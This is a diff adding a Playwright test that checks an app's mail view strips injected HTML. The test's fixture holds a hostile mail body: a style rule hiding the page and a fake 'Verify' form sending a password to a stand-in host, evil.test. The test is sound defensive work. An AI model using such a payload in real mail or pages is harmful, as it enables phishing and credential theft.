@@ -181,3 +181,22 @@ test('"Go to" follows the mail\'s jump; a mail without one has no "Go to"', asyn
   await expect(plain.locator('[data-test="mail-claimed"]')).toBeVisible()
   await expect(plain.locator('[data-test="mail-receive"]')).toHaveCount(0)
 })
+
+test('a mail body brings no style sheet and no form of its own', async ({ page, api }) => {
+  const body = '<style>#app, body { display: none !important }</style><p>Read me</p>' +
+    '<form action="https://evil.test/steal"><input name="password" placeholder="Your password"><button>Verify</button></form>'
+  await api.override('/mail/list', {
+    envelope: {
+      state: '200', msg: 'success', resultData: [{
+        id: 79, title: 'Restyled', createTime: '2025-03-20 10:00:00', isRead: true, content: body,
+        attaches: '', attachesStatus: 0, pageType: 0, pageKey: 0, webUrl: '',
+      }],
+    },
+  })
+  const detail = await openMail(page, api, 'Restyled')
+  const content = detail.locator('[data-test="mail-content"]')
+  await expect(content).toContainText('Read me')
+  expect(await content.evaluate((el) => el.querySelectorAll('style, form, input, button').length)).toBe(0)
+  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+  await expect(detail.getByText('Mail details')).toBeVisible()
+})
